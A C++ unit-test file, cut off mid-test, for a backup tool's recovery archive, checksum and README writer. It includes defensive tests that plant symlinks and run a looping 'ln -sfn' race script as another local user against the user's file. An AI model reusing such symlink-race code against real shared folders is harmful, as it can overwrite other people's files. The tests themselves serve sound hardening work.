// The recovery files: the archive and its checksum on the disk's root, the README, and the recipe
// and lists inside the image.

#include "engine/Kurtulus.h"

#include "core/Dosya.h"
#include "core/Gunluk.h"
#include "core/Json.h"
#include "core/Komut.h"
#include "core/KopyaBilgisi.h"
#include "core/Yol.h"
#include "engine/KurtulusOnbellegi.h"
#include "platform/DosyaSistemi.h"
#include "tests/support/DenemeKullanici.h"
#include "tests/support/GeciciOrtam.h"
#include "tests/support/LoopBirim.h"
#include "tests/support/TestImaji.h"
#include "tests/support/TestGrubu.h"

#include <QDate>
#include <QDateTime>
#include <QDir>
#include <QFile>
#include <QFileInfo>
#include <QJsonArray>
#include <QJsonObject>
#include <QSysInfo>
#include <QThread>
#include <gtest/gtest.h>
#include <iostream>
#include <sys/stat.h>
#include <thread>

namespace {

class KurtulusTest : public ::testing::Test {
public:
    GeciciOrtam ortam;
    QString disk = ortam.yol(QStringLiteral("disk"));
    QString onek = ortam.yol(QStringLiteral("onek"));

    void SetUp() override {
        QDir().mkpath(disk);
        ortam.dosya(QStringLiteral("onek/bin/dravik-ombrel"), "#!/bin/sh\n");
        ortam.dosya(QStringLiteral("onek/share/dravik-ombrel/CHANGELOG.md"), "changes\n");
        ortam.dosya(QStringLiteral("onek/bin/baska-arac"), "other\n");
        ortam.dosya(QStringLiteral("onek/share/baska/x"), "other\n");
        surumYaz("1.2", "57");
        ortam.ayarla("OMBREL_ONEK", onek);
        dil("en_US.UTF-8");
    }

    void surumYaz(const char* surum, const char* yapi) {
        ortam.dosya(
            QStringLiteral("onek/share/dravik-ombrel/Info.json"),
            QStringLiteral(
                R"({"CFBundleIdentifier":"com.dravik.ombrel","CFBundleShortVersionString":"%1","CFBundleVersion":"%2"})")
                .arg(QLatin1String(surum), QLatin1String(yapi))
                .toUtf8());
    }

    void dil(const char* lang) {
        ortam.ayarla("LANGUAGE", std::nullopt);
        ortam.ayarla("LC_ALL", std::nullopt);
        ortam.ayarla("LC_MESSAGES", std::nullopt);
        ortam.ayarla("LANG", QString::fromLatin1(lang));
    }

    QString arsiv() const { return disk + QLatin1Char('/') + Kurtulus::dmgAdi(); }
    // Marks the archive with a modification time long past, which only writing it again removes (the
    // rule reads the archive's bytes and owner, never its times).
    void bayat(const QString& d = {}) const {
        const QString yol = (d.isEmpty() ? disk : d) + QLatin1Char('/') + Kurtulus::dmgAdi();
        QFile f(yol);
        ASSERT_TRUE(f.open(QIODevice::ReadWrite));
        ASSERT_TRUE(f.setFileTime(eskiZaman(), QFileDevice::FileModificationTime));
    }
    bool yenilendi(const QString& d = {}) const {
        const QFileInfo bilgi((d.isEmpty() ? disk : d) + QLatin1Char('/') + Kurtulus::dmgAdi());
        return bilgi.isFile() && bilgi.lastModified() != eskiZaman();
    }
    static QDateTime eskiZaman() { return QDateTime(QDate(2001, 2, 3), QTime(4, 5, 6), Qt::UTC); }
    // The SHA-256 that the disk's checksum file gives for the archive.
    QString ozet() const {
        const QStringList satirlar =
            Dosya::oku(arsiv() + QStringLiteral(".sha256"))->split(QLatin1Char('\n'), Qt::SkipEmptyParts);
        return satirlar.isEmpty() ? QString() : satirlar.last().left(64);
    }
    // Nothing of the archive's making is left on this computer.
    bool yapimKalmadi() const {
        return !QFile::exists(Yol::isKlasoru() + QLatin1Char('/') + Kurtulus::dmgAdi()) &&
               QDir(Yol::durum())
                   .entryList({QStringLiteral("*.tar.gz")}, QDir::Files | QDir::Hidden)
                   .isEmpty();
    }
    QStringList diskteki() const {
        return QDir(disk).entryList(QDir::AllEntries | QDir::Hidden | QDir::NoDotAndDotDot, QDir::Name);
    }
};

Sonuc kabuk(const QString& betik, const QStringList& arg = {},
            const std::optional<QString>& girdi = std::nullopt) {
    return komut(QStringLiteral("/bin/sh"),
                 QStringList{QStringLiteral("-c"), betik, QStringLiteral("sh")} + arg, girdi);
}

} // namespace

TEST_F(KurtulusTest, ArchiveIsBuiltOncePerBuildAndItsChecksumVerifies) {
    Ayarlar a;
    ASSERT_EQ(Kurtulus::kokuYaz(a, disk, QStringLiteral("2026-12-18_101500"), std::nullopt, false),
              std::nullopt);
    EXPECT_EQ(Kurtulus::dmgAdi(),
              QStringLiteral("Dravik-Ombrel-linux-%1.tar.gz").arg(QSysInfo::buildCpuArchitecture()));
    QStringList beklenen{QStringLiteral("RESTORE-README.txt"), Kurtulus::dmgAdi(),
                         Kurtulus::dmgAdi() + QStringLiteral(".sha256")};
    beklenen.sort();
    EXPECT_EQ(diskteki().join(QLatin1Char(',')), beklenen.join(QLatin1Char(',')));

    Sonuc dogrula = kabuk(QStringLiteral("cd \"$1\" && /usr/bin/sha256sum -c \"$2\""),
                          {disk, Kurtulus::dmgAdi() + QStringLiteral(".sha256")});
    EXPECT_EQ(dogrula.kod, 0) << dogrula.cikti.toStdString();
    Sonuc icerik = komut(QStringLiteral("/usr/bin/tar"), {QStringLiteral("-tzf"), arsiv()});
    QStringList uyeler = icerik.cikti.split(QLatin1Char('\n'), Qt::SkipEmptyParts);
    uyeler.sort();
    // Only the application's own entries of a shared prefix, below one top folder.
    EXPECT_EQ(
        uyeler.join(QLatin1Char(',')),
        QStringLiteral(
            "Dravik-Ombrel/bin/dravik-ombrel,Dravik-Ombrel/share/dravik-ombrel/,"
            "Dravik-Ombrel/share/dravik-ombrel/CHANGELOG.md,Dravik-Ombrel/share/dravik-ombrel/Info.json"));
    EXPECT_EQ(Dosya::oku(Kurtulus::dmgKaydi()), QStringLiteral("1.2(57) ") + ozet());
    EXPECT_TRUE(
        Dosya::oku(arsiv() + QStringLiteral(".sha256"))
            ->startsWith(
                QStringLiteral("# Dravik Ombrel 1.2(57), %1 bytes\n").arg(QFileInfo(arsiv()).size())));
    EXPECT_TRUE(yapimKalmadi());

    // Same build: the archive stays, only the README is written again.
    bayat();
    QFile::remove(disk + QStringLiteral("/RESTORE-README.txt"));
    ASSERT_EQ(Kurtulus::kokuYaz(a, disk, std::nullopt, std::nullopt, false), std::nullopt);
    EXPECT_FALSE(yenilendi());
    EXPECT_TRUE(QFile::exists(disk + QStringLiteral("/RESTORE-README.txt")));
    // Its bytes changed, the length and checksum file the same: it is not the archive written.
    {
        QFile f(arsiv());
        ASSERT_TRUE(f.open(QIODevice::ReadWrite));
        f.write("EVIL");
    }
    bayat();
    ASSERT_EQ(Kurtulus::kokuYaz(a, disk, std::nullopt, std::nullopt, false), std::nullopt);
    EXPECT_TRUE(yenilendi());
    dogrula = kabuk(QStringLiteral("cd \"$1\" && /usr/bin/sha256sum -c \"$2\""),
                    {disk, Kurtulus::dmgAdi() + QStringLiteral(".sha256")});
    EXPECT_EQ(dogrula.kod, 0) << dogrula.cikti.toStdString();

    // A new build with the same version: a new archive and record.
    bayat();
    surumYaz("1.2", "58");
    ASSERT_EQ(Kurtulus::kokuYaz(a, disk, std::nullopt, std::nullopt, false), std::nullopt);
    EXPECT_TRUE(yenilendi());
    dogrula = kabuk(QStringLiteral("cd \"$1\" && /usr/bin/sha256sum -c \"$2\""),
                    {disk, Kurtulus::dmgAdi() + QStringLiteral(".sha256")});
    EXPECT_EQ(dogrula.kod, 0) << dogrula.cikti.toStdString();
    EXPECT_TRUE(Dosya::oku(Kurtulus::dmgKaydi())->startsWith(QStringLiteral("1.2(58) ")));
    EXPECT_TRUE(Dosya::oku(disk + QStringLiteral("/RESTORE-README.txt"))
                    ->startsWith(QStringLiteral("Written by Dravik Ombrel 1.2 (58)\n")));
}

// The archive holds what a recovery needs: an executable of the installation goes in without its
// debug information (most of an installed build's bytes) and still runs once unpacked.
TEST_F(KurtulusTest, TheArchivedExecutableLeavesOutDebugInformationAndStillRuns) {
    const QString exe = onek + QStringLiteral("/bin/dravik-ombrel");
    const Sonuc cc = komut(QStringLiteral("/usr/bin/cc"),
                           {QStringLiteral("-g"), QStringLiteral("-x"), QStringLiteral("c"),
                            QStringLiteral("-o"), exe, QStringLiteral("-")},
                           QStringLiteral("int main(void) { return 7; }\n"));
    if (cc.kod != 0)
        GTEST_SKIP() << "no C compiler to make an executable with debug information: "
                     << cc.cikti.toStdString();
    auto hataAyiklama = [](const QString& yol) {
        return komut(QStringLiteral("/usr/bin/readelf"), {QStringLiteral("-S"), yol})
            .cikti.contains(QStringLiteral(".debug_info"));
    };
    ASSERT_TRUE(hataAyiklama(exe));
    ASSERT_EQ(Kurtulus::kokuYaz(Ayarlar{}, disk, std::nullopt, std::nullopt, false), std::nullopt);
    const QString acilan = ortam.yol(QStringLiteral("acilan"));
    QDir().mkpath(acilan);
    const Sonuc ac = komut(QStringLiteral("/usr/bin/tar"),
                           {QStringLiteral("-xzf"), arsiv(), QStringLiteral("-C"), acilan});
    ASSERT_EQ(ac.kod, 0) << ac.cikti.toStdString();
    const QString arsivdeki = acilan + QStringLiteral("/Dravik-Ombrel/bin/dravik-ombrel");
    EXPECT_FALSE(hataAyiklama(arsivdeki));
    EXPECT_EQ(komut(arsivdeki, {}).kod, 7);
    // The installation itself is left as it was.
    EXPECT_TRUE(hataAyiklama(exe));
    EXPECT_TRUE(QFileInfo(arsivdeki).isExecutable());
}

OMBREL_TEST_GRUBU(KurtulusTest.ArchiveIsBuiltAgainWhenTheDiskOrRecordDisagrees, "root");
TEST_F(KurtulusTest, ArchiveIsBuiltAgainWhenTheDiskOrRecordDisagrees) {
    struct Durum {
        const char* ad;
        std::function<void(KurtulusTest&)> boz;
    } durumlar[] = {
        {"checksum file deleted",
         [](KurtulusTest& t) { QFile::remove(t.arsiv() + QStringLiteral(".sha256")); }},
        {"archive deleted", [](KurtulusTest& t) { QFile::remove(t.arsiv()); }},
        {"checksum file of another build",
         [](KurtulusTest& t) {
             QString metin = *Dosya::oku(t.arsiv() + QStringLiteral(".sha256"));
             metin.replace(QStringLiteral("1.2(57)"), QStringLiteral("1.2(56)"));
             t.ortam.dosya(QStringLiteral("disk/") + Kurtulus::dmgAdi() + QStringLiteral(".sha256"),
                           metin.toUtf8());
         }},
        {"checksum file without the build (an older program's)",
         [](KurtulusTest& t) {
             t.ortam.dosya(
                 QStringLiteral("disk/") + Kurtulus::dmgAdi() + QStringLiteral(".sha256"),
                 (t.ozet() + QStringLiteral("  ") + Kurtulus::dmgAdi() + QLatin1Char('\n')).toUtf8());
         }},
        {"archive of another length",
         [](KurtulusTest& t) {
             QFile f(t.arsiv());
             ASSERT_TRUE(f.open(QIODevice::Append));
             f.write("s");
         }},
        {"checksum of another archive",
         [](KurtulusTest& t) {
             t.ortam.dosya(QStringLiteral("disk/") + Kurtulus::dmgAdi() + QStringLiteral(".sha256"),
                           QByteArray(64, 'a') + "  x\n");
         }},
        {"archive of another user",
         [](KurtulusTest& t) {
             ASSERT_EQ(::chown(QFile::encodeName(t.arsiv()).constData(), 65534, 65534), 0);
         }},
        {"checksum file of another user",
         [](KurtulusTest& t) {
             ASSERT_EQ(
                 ::chown(QFile::encodeName(t.arsiv() + QStringLiteral(".sha256")).constData(), 65534, 65534),
                 0);
         }},
        {"record of another archive",
         [](KurtulusTest&) {
             ASSERT_TRUE(Dosya::atomikYaz(Kurtulus::dmgKaydi(), "1.2(57) " + QByteArray(64, 'b')));
         }},
        {"record of another build",
         [](KurtulusTest& t) {
             ASSERT_TRUE(Dosya::atomikYaz(Kurtulus::dmgKaydi(), "1.2(56) " + t.ozet().toUtf8()));
         }},
        {"no record", [](KurtulusTest&) { ASSERT_TRUE(QFile::remove(Kurtulus::dmgKaydi())); }},
    };
    Ayarlar a;
    for (const Durum& d : durumlar) {
        SCOPED_TRACE(d.ad);
        ASSERT_EQ(Kurtulus::kokuYaz(a, disk, std::nullopt, std::nullopt, false), std::nullopt);
        bayat();
        d.boz(*this);
        ASSERT_EQ(Kurtulus::kokuYaz(a, disk, std::nullopt, std::nullopt, false), std::nullopt);
        EXPECT_TRUE(yenilendi());
        EXPECT_EQ(Dosya::oku(Kurtulus::dmgKaydi())->section(QLatin1Char(' '), 1), ozet());
        EXPECT_EQ(diskteki().size(), 3) << diskteki().join(QLatin1Char(',')).toStdString();
    }
}

// Whether a disk's archive is current is read from its bytes against the state folder's record: a
// disk written in between leaves the other's archive as it is, but a state folder that never wrote it
// (a first run, a new installation) writes it again, as it cannot tell it from one someone placed.
TEST_F(KurtulusTest, ACurrentArchiveIsNotWrittenAgainAfterAnotherDiskButIsFromAnotherStateFolder) {
    const QString ikinci = ortam.yol(QStringLiteral("disk2"));
    QDir().mkpath(ikinci);
    Ayarlar a;
    ASSERT_EQ(Kurtulus::kokuYaz(a, disk, std::nullopt, std::nullopt, false), std::nullopt);
    ASSERT_EQ(Kurtulus::kokuYaz(a, ikinci, std::nullopt, std::nullopt, false), std::nullopt);
    bayat();
    bayat(ikinci);
    // Backups alternate between the two disks.
    ASSERT_EQ(Kurtulus::kokuYaz(a, disk, std::nullopt, std::nullopt, false), std::nullopt);
    ASSERT_EQ(Kurtulus::kokuYaz(a, ikinci, std::nullopt, std::nullopt, false), std::nullopt);
    EXPECT_FALSE(yenilendi());
    EXPECT_FALSE(yenilendi(ikinci));
    // A state folder of its own, with no record of any archive.
    QFile::remove(Kurtulus::dmgKaydi());
    QFile::remove(disk + QStringLiteral("/RESTORE-README.txt"));
    ASSERT_EQ(Kurtulus::kokuYaz(a, disk, std::nullopt, std::nullopt, false), std::nullopt);
    EXPECT_TRUE(yenilendi());
    EXPECT_TRUE(QFile::exists(disk + QStringLiteral("/RESTORE-README.txt")));
}

// This computer builds the archive once for the installation and copies it to every disk that lacks
// it: the kept archive in the state folder's cache is not built again for another disk, and an
// installation changed in place (a new build) gets one of its own.
TEST_F(KurtulusTest, TheArchiveIsBuiltOnceForAnInstallationAndCopiedToEachDisk) {
    const QString kayitli = Yol::durum() + QStringLiteral("/onbellek/") + Kurtulus::dmgAdi();
    auto bayt = [](const QString& yol) {
        QFile f(yol);
        return f.open(QIODevice::ReadOnly) ? f.readAll() : QByteArray();
    };
    Ayarlar a;
    ASSERT_EQ(Kurtulus::kokuYaz(a, disk, std::nullopt, std::nullopt, false), std::nullopt);
    const auto ilk = DosyaSistemi::durum(kayitli);
    ASSERT_TRUE(ilk);
    EXPECT_EQ(bayt(kayitli), bayt(arsiv()));
    for (const char* ad : {"disk2", "disk3"}) {
        SCOPED_TRACE(ad);
        const QString baska = ortam.yol(QLatin1String(ad));
        QDir().mkpath(baska);
        ASSERT_EQ(Kurtulus::kokuYaz(a, baska, std::nullopt, std::nullopt, false), std::nullopt);
        const auto simdi = DosyaSistemi::durum(kayitli);
        ASSERT_TRUE(simdi);
        EXPECT_EQ(simdi->dugum, ilk->dugum);
        EXPECT_EQ(simdi->zamanNs, ilk->zamanNs);
        EXPECT_EQ(bayt(baska + QLatin1Char('/') + Kurtulus::dmgAdi()), bayt(kayitli));
        Sonuc dogrula = kabuk(QStringLiteral("cd \"$1\" && /usr/bin/sha256sum -c \"$2\""),
                              {baska, Kurtulus::dmgAdi() + QStringLiteral(".sha256")});
        EXPECT_EQ(dogrula.kod, 0) << dogrula.cikti.toStdString();
    }
    // A file of the installation changed, the version the same: built again, and the disk gets it.
    ortam.dosya(QStringLiteral("onek/share/dravik-ombrel/CHANGELOG.md"), "rebuilt in place\n");
    QFile::remove(arsiv());
    ASSERT_EQ(Kurtulus::kokuYaz(a, disk, std::nullopt, std::nullopt, false), std::nullopt);
    EXPECT_EQ(komut(QStringLiteral("/usr/bin/tar"),
                    {QStringLiteral("-xzOf"), arsiv(),
                     QStringLiteral("Dravik-Ombrel/share/dravik-ombrel/CHANGELOG.md")})
                  .cikti,
              QStringLiteral("rebuilt in place\n"));
    EXPECT_EQ(bayt(kayitli), bayt(arsiv()));
    EXPECT_TRUE(yapimKalmadi());
    EXPECT_TRUE(QDir(Yol::durum() + QStringLiteral("/onbellek"))
                    .entryList({QStringLiteral(".yapiliyor*")}, QDir::Files | QDir::Hidden)
                    .isEmpty());
}

// The archive is built beside the copy: the finishing step writes the one built ahead, with no tar
// run of its own after the copy, and only once.
TEST_F(KurtulusTest, AnArchiveBuiltAheadIsTheOneWritten) {
    const QString uye = QStringLiteral("Dravik-Ombrel/share/dravik-ombrel/CHANGELOG.md");
    auto icerik = [&] {
        return komut(QStringLiteral("/usr/bin/tar"), {QStringLiteral("-xzOf"), arsiv(), uye}).cikti;
    };
    Kurtulus::ArsivHazirligi hazirlik;
    std::shared_future<std::optional<QString>> onceden = Kurtulus::dmgHazirla(disk, hazirlik);
    ASSERT_TRUE(onceden.valid());
    EXPECT_EQ(onceden.get(), std::nullopt);
    // Changed after the archive was built: what is written is what was built ahead.
    ortam.dosya(QStringLiteral("onek/share/dravik-ombrel/CHANGELOG.md"), "later\n");
    ASSERT_EQ(Kurtulus::kokuYaz(Ayarlar{}, disk, std::nullopt, std::nullopt, false, &hazirlik), std::nullopt);
    EXPECT_EQ(icerik(), QStringLiteral("changes\n"));
    Sonuc dogrula = kabuk(QStringLiteral("cd \"$1\" && /usr/bin/sha256sum -c \"$2\""),
                          {disk, Kurtulus::dmgAdi() + QStringLiteral(".sha256")});
    EXPECT_EQ(dogrula.kod, 0) << dogrula.cikti.toStdString();
    EXPECT_TRUE(yapimKalmadi());
    // The disk's archive is current: nothing is built ahead.
    EXPECT_FALSE(Kurtulus::dmgHazirla(disk, hazirlik).valid());
    // The build ahead was taken: an archive needed again is built from the prefix as it is now.
    QFile::remove(arsiv());
    ASSERT_EQ(Kurtulus::kokuYaz(Ayarlar{}, disk, std::nullopt, std::nullopt, false, &hazirlik), std::nullopt);
    EXPECT_EQ(icerik(), QStringLiteral("later\n"));
}

// A build started ahead and never taken (a run stopped before its finishing step) ends with the run
// that holds it: when the holder is gone, nothing of the build is left in the cache, which holds a
// whole archive or none, and the disk is untouched.
TEST_F(KurtulusTest, AnArchiveBuildNeverTakenEndsWithItsHolder) {
    {
        Kurtulus::ArsivHazirligi hazirlik;
        ASSERT_TRUE(Kurtulus::dmgHazirla(disk, hazirlik).valid());
    }
    const QStringList yapimda =
        QDir(Yol::onbellek()).entryList({QStringLiteral(".yapiliyor-*")}, QDir::Files | QDir::Hidden);
    EXPECT_TRUE(yapimda.isEmpty()) << yapimda.join(QLatin1Char(',')).toStdString();
    if (QFileInfo::exists(KurtulusOnbellegi::yol())) {
        const Sonuc s =
            komut(QStringLiteral("/usr/bin/tar"), {QStringLiteral("-tzf"), KurtulusOnbellegi::yol()});
        EXPECT_EQ(s.kod, 0) << s.cikti.toStdString();
    }
    EXPECT_TRUE(diskteki().isEmpty()) << diskteki().join(QLatin1Char(',')).toStdString();
}

TEST_F(KurtulusTest, OutsideAnInstallPrefixNothingIsArchivedOrWritten) {
    QDir().mkpath(ortam.yol(QStringLiteral("bos/bin")));
    ortam.ayarla("OMBREL_ONEK", ortam.yol(QStringLiteral("bos")));
    auto hata = Kurtulus::kokuYaz(Ayarlar{}, disk, std::nullopt, std::nullopt, false);
    ASSERT_TRUE(hata);
    EXPECT_TRUE(hata->contains(QStringLiteral("install prefix"))) << hata->toStdString();
    Kurtulus::ArsivHazirligi hazirlik;
    EXPECT_FALSE(Kurtulus::dmgHazirla(disk, hazirlik).valid());
    EXPECT_TRUE(diskteki().isEmpty()) << diskteki().join(QLatin1Char(',')).toStdString();
    EXPECT_FALSE(QFile::exists(Kurtulus::dmgKaydi()));
}

TEST_F(KurtulusTest, NoMountPathNoFiles) {
    for (const QString& birim : {QString(), QStringLiteral("disk"), ortam.yol(QStringLiteral("yok"))}) {
        auto hata = Kurtulus::kokuYaz(Ayarlar{}, birim, std::nullopt, std::nullopt, false);
        ASSERT_TRUE(hata) << birim.toStdString();
        EXPECT_TRUE(hata->contains(QStringLiteral("not mounted"))) << hata->toStdString();
    }
    EXPECT_FALSE(QFile::exists(Kurtulus::dmgKaydi()));
    EXPECT_TRUE(diskteki().isEmpty());
}

TEST_F(KurtulusTest, FailedStepsNameTheFileAndLeaveTheRecordForARebuild) {
    const QString gecici = QStringLiteral("disk/.") + Kurtulus::dmgAdi() + QStringLiteral(".yaziliyor");
    // A folder where a file must be written or renamed to makes that step fail without privileges.
    QDir().mkpath(ortam.yol(gecici));
    auto hata = Kurtulus::kokuYaz(Ayarlar{}, disk, std::nullopt, std::nullopt, false);
    ASSERT_TRUE(hata);
    EXPECT_TRUE(hata->startsWith(Kurtulus::dmgAdi() + QStringLiteral(": open: "))) << hata->toStdString();
    EXPECT_FALSE(QFile::exists(Kurtulus::dmgKaydi()));
    EXPECT_FALSE(QFile::exists(disk + QStringLiteral("/RESTORE-README.txt")));
    QDir(ortam.yol(gecici)).removeRecursively();

    ortam.dosya(QStringLiteral("disk/") + Kurtulus::dmgAdi() + QStringLiteral("/dolu"), "x");
    hata = Kurtulus::kokuYaz(Ayarlar{}, disk, std::nullopt, std::nullopt, false);
    ASSERT_TRUE(hata);
    EXPECT_TRUE(hata->startsWith(Kurtulus::dmgAdi() + QStringLiteral(": rename: "))) << hata->toStdString();
    EXPECT_FALSE(QFile::exists(ortam.yol(gecici)));
    EXPECT_FALSE(QFile::exists(Kurtulus::dmgKaydi()));
    QDir(arsiv()).removeRecursively();

    ASSERT_EQ(Kurtulus::kokuYaz(Ayarlar{}, disk, std::nullopt, std::nullopt, false), std::nullopt);
    const QString once = *Dosya::oku(disk + QStringLiteral("/RESTORE-README.txt"));
    QDir().mkpath(disk + QStringLiteral("/.RESTORE-README.txt.yaziliyor"));
    Ayarlar a;
    a.notMetni = QStringLiteral("new note");
    hata = Kurtulus::kokuYaz(a, disk, std::nullopt, std::nullopt, false);
    ASSERT_TRUE(hata);
    EXPECT_TRUE(hata->startsWith(QStringLiteral("RESTORE-README.txt: open: "))) << hata->toStdString();
    EXPECT_EQ(Dosya::oku(disk + QStringLiteral("/RESTORE-README.txt")), once);
}

// Another user who can write the disk's top folder plants links, at the checksum file's name and at
// every hidden name the files are written under, to a file of the user's: the recovery files are
// written all the same, the user's file stays as it was, and the log names the folder that others can
// write (the result says so in the same words).
TEST_F(KurtulusTest, LinksPlantedInASharedTopFolderAreNeverFollowed) {
    const QString kurban = ortam.yol(QStringLiteral("ev/kurban.txt"));
    ortam.dosya(QStringLiteral("ev/kurban.txt"), "the user's own\n");
    ASSERT_EQ(::chmod(QFile::encodeName(disk).constData(), 0777), 0);
    const QString a = Kurtulus::dmgAdi(), o = QStringLiteral("RESTORE-README.txt");
    const QStringList adlar{a + QStringLiteral(".sha256"),
                            QStringLiteral(".") + a + QStringLiteral(".yaziliyor"),
                            QStringLiteral(".") + a + QStringLiteral(".sha256.yaziliyor"),
                            QStringLiteral(".") + o + QStringLiteral(".yaziliyor")};
    for (const QString& ad : adlar)
        ASSERT_TRUE(QFile::link(kurban, disk + QLatin1Char('/') + ad)) << ad.toStdString();
    ASSERT_EQ(Kurtulus::kokuYaz(Ayarlar{}, disk, std::nullopt, std::nullopt, false), std::nullopt);
    EXPECT_EQ(Dosya::oku(kurban), QStringLiteral("the user's own\n"));
    for (const QString& ad : {a, a + QStringLiteral(".sha256"), o}) {
        const QFileInfo bilgi(disk + QLatin1Char('/') + ad);
        EXPECT_TRUE(bilgi.isFile() && !bilgi.isSymLink()) << ad.toStdString();
    }
    for (const QString& ad : diskteki())
        EXPECT_FALSE(ad.endsWith(QStringLiteral(".yaziliyor"))) << ad.toStdString();
    const Sonuc dogrula =
        kabuk(QStringLiteral("cd \"$1\" && sha256sum -c \"$2\""), {disk, a + QStringLiteral(".sha256")});
    EXPECT_EQ(dogrula.kod, 0) << dogrula.cikti.toStdString();

    const std::optional<QString> uyari = Kurtulus::kokPaylasimi(disk);
    ASSERT_TRUE(uyari.has_value());
    EXPECT_TRUE(uyari->contains(disk));
    EXPECT_TRUE(Dosya::oku(Yol::gunluk())->contains(QStringLiteral("WARNING: ") + *uyari));
    ASSERT_EQ(::chmod(QFile::encodeName(disk).constData(), 0755), 0);
    EXPECT_EQ(Kurtulus::kokPaylasimi(disk), std::nullopt);
}

// A second local user who can write the disk's top folder plants links to a file of the user's at
// every name the recovery files are written under, over and over while they are written again and
// again: a write may fail (the name was taken again), but the user's file is never reached.
OMBREL_TEST_GRUBU(KurtulusTest.AnotherUserRacingLinksIntoTheTopFolderNeverReachesTheUsersFile, "root");
TEST_F(KurtulusTest, AnotherUserRacingLinksIntoTheTopFolderNeverReachesTheUsersFile) {
    DenemeKullanici baskasi;
    if (baskasi.neden()) GTEST_SKIP() << baskasi.neden()->toStdString();
    ortam.dosya(QStringLiteral("ev/kurban.txt"), "the user's own\n");
    const QString kurban = ortam.yol(QStringLiteral("ev/kurban.txt"));
    // The other user reaches the disk (not the user's folders) and writes its top folder.
    ASSERT_EQ(::chmod(QFile::encodeName(ortam.kok()).constData(), 0711), 0);
    ASSERT_EQ(::chmod(QFile::encodeName(disk).constData(), 0777), 0);
    const QString a = Kurtulus::dmgAdi(), o = QStringLiteral("RESTORE-README.txt");
    QStringList adlar;
    for (const QString& ad : {a, a + QStringLiteral(".sha256"), o})
        adlar << Kurtulus::tirnak(ad)
              << Kurtulus::tirnak(QStringLiteral(".") + ad + QStringLiteral(".yaziliyor"));
    // Bounded: it ends by itself after its rounds, or at the stop file.
    const QString betik =
        QStringLiteral("cd %1 || exit 1; : > basladi; i=0\n"
                       "while [ $i -lt 200000 ] && [ ! -e dur ]; do\n"
                       "  for n in %2; do ln -sfn %3 \"$n\" 2>/dev/null; done; i=$((i+1))\n"
                       "done\necho $i\n")
            .arg(Kurtulus::tirnak(disk), adlar.join(QLatin1Char(' ')), Kurtulus::tirnak(kurban));
    Sonuc saldiri;
    std::thread t([&] { saldiri = baskasi.calistir(betik); });
    struct Bitir {
        QString dur;
        std::thread& t;
        ~Bitir() {
            if (!t.joinable()) return;
            QFile f(dur);
            (void)f.open(QIODevice::WriteOnly);
            t.join();
        }
    } bitir{disk + QStringLiteral("/dur"), t};
    for (int i = 0; i < 3000 && !QFile::exists(disk + QStringLiteral("/basladi")); ++i)
        QThread::msleep(10);
    ASSERT_TRUE(QFile::exists(disk + QStringLiteral("/basladi")));

    int yazilan = 0;
    for (int i = 0; i < 40; ++i)
        if (!Kurtulus::kokuYaz(Ayarlar{}, disk, std::nullopt, std::nullopt, false)) ++yazilan;
    QFile dur(disk + QStringLiteral("/dur"));
    ASSERT_TRUE(dur.open(QIODevice::WriteOnly));
    t.join();
    EXPECT_GT(saldiri.cikti.trimmed().toInt(), 0) << saldiri.cikti.toStdString();
    EXPECT_EQ(Dosya::oku(kurban), QStringLiteral("the user's own\n"));
    const QFileInfo bilgi(kurban);
    EXPECT_FALSE(bilgi.isSymLink());
    EXPECT_EQ(bilgi.size(), 15);
    std::cout << "recovery files written " << yazilan << " of 40 times under the race\n";
}

TEST_F(KurtulusTest, HandPlacedReadmeIsSetAsideNeverOverwritten) {
    // The day of the names, by the test's clock: the last minute before midnight.
    ortam.ayarla("OMBREL_SAAT",
                 QString::number(QDateTime(QDate(2026, 12, 24), QTime(23, 59)).toSecsSinceEpoch()));
    const QString gun = QStringLiteral("2026-12-24");
    const QString birinci = disk + QStringLiteral("/RESTORE-README (eski ") + gun + QStringLiteral(").txt");
    const QString ikinci = disk + QStringLiteral("/RESTORE-README (eski ") + gun + QStringLiteral(" 2).txt");
    const QString oku_ = disk + QStringLiteral("/RESTORE-README.txt");

    ortam.dosya(QStringLiteral("disk/RESTORE-README.txt"), "\n  my own notes\n");
    ASSERT_EQ(Kurtulus::kokuYaz(Ayarlar{}, disk, std::nullopt, std::nullopt, false), std::nullopt);
    EXPECT_EQ(Dosya::oku(birinci), QStringLiteral("\n  my own notes\n"));
    EXPECT_TRUE(Dosya::oku(oku_)->startsWith(Kurtulus::isaret() + QLatin1Char('\n')));
    EXPECT_TRUE(
        Dosya::oku(Yol::gunluk())
            ->contains(QStringLiteral(
                           "Recovery: a hand-placed RESTORE-README.txt was kept as RESTORE-README (eski ") +
                       gun + QStringLiteral(").txt")));

    // Ours, even of another version, is replaced in place.
    ortam.dosya(QStringLiteral("disk/RESTORE-README.txt"), "\nWritten by Dravik Ombrel 0.9 (3)\nold\n");
    ASSERT_EQ(Kurtulus::kokuYaz(Ayarlar{}, disk, std::nullopt, std::nullopt, false), std::nullopt);
    EXPECT_FALSE(QFile::exists(ikinci));

    // A second hand-placed one on the same day gets a number; the first stays as it was.
    ortam.dosya(QStringLiteral("disk/RESTORE-README.txt"), "second\n");
    ASSERT_EQ(Kurtulus::kokuYaz(Ayarlar{}, disk, std::nullopt, std::nullopt, false), std::nullopt);
    EXPECT_EQ(Dosya::oku(birinci), QStringLiteral("\n  my own notes\n"));
    EXPECT_EQ(Dosya::oku(ikinci), QStringLiteral("second\n"));

    // Not UTF-8 text: also the user's.
    ortam.dosya(QStringLiteral("disk/RESTORE-README.txt"), "\xff\xfe binary");
    ASSERT_EQ(Kurtulus::kokuYaz(Ayarlar{}, disk, std::nullopt, std::nullopt, false), std::nullopt);
    EXPECT_TRUE(
        QFile::exists(disk + QStringLiteral("/RESTORE-README (eski ") + gun + QStringLiteral(" 3).txt")));
    for (const QString& ad : diskteki())
        EXPECT_FALSE(ad.endsWith(QStringLiteral(".yaziliyor"))) << ad.toStdString();
}

// A README that another user of the computer planted (one who can write the disk's top folder), his
// commands in it, is not kept beside the real one: only the user's own file is set aside.
OMBREL_TEST_GRUBU(KurtulusTest.AReadmeAnotherUserPlantedIsNotKeptBesideTheRealOne, "root");
TEST_F(KurtulusTest, AReadmeAnotherUserPlantedIsNotKeptBesideTheRealOne) {
    DenemeKullanici baskasi;
    if (baskasi.neden()) GTEST_SKIP() << baskasi.neden()->toStdString();
    ortam.ayarla("OMBREL_SAAT",
                 QString::number(QDateTime(QDate(2026, 12, 24), QTime(12, 0)).toSecsSinceEpoch()));
    const QString oku_ = disk + QStringLiteral("/RESTORE-README.txt");
